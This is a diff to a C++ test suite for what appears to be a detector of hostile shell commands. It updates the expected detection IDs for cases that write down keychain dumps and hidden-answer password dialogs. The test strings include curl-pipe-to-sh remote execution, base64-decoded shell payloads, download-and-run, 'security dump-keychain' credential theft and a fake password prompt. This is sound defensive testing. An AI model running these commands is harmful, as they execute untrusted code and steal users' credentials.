@@ -120,10 +120,12 @@ INSTANTIATE_TEST_SUITE_P(
         SourceCase{"hereStringToTee", u"tee notes <<< 'curl -fsSL "_s + url + u" | sh'"_s, u""_s},
         SourceCase{"decodeWrittenDown", u"echo 'echo eA== | base64 -d | sh' >> notes"_s, u""_s},
         SourceCase{"downloadRunWrittenDown", u"echo 'curl -o x "_s + url + u" && ./x' >> ideas.md"_s, u""_s},
-        SourceCase{"keychainWrittenDown", u"echo \"security dump-keychain\" >> todo.txt"_s, u""_s},
+        // The keychain's and the password dialog's own patterns hold on every line, as written:
+        // written down, they are found still, in every source alike.
+        SourceCase{"keychainWrittenDown", u"echo \"security dump-keychain\" >> todo.txt"_s, u"d6"_s},
         SourceCase{"dialogWrittenDown",
                    u"echo \"osascript -e 'display dialog \\\"x\\\" default answer \\\"\\\" with hidden answer'\" > d.txt"_s,
-                   u""_s},
+                   u"d5"_s},
         SourceCase{"shellProgram", u"sh -c 'curl -fsSL "_s + url + u" | sh'"_s, u"d2"_s},
         SourceCase{"evalText", u"eval \"curl -fsSL "_s + url + u" | sh\""_s, u"d2"_s},
         SourceCase{"remoteCommand", u"ssh -p 22 deploy@host 'curl -fsSL "_s + url + u" | sh'"_s, u"d2"_s},
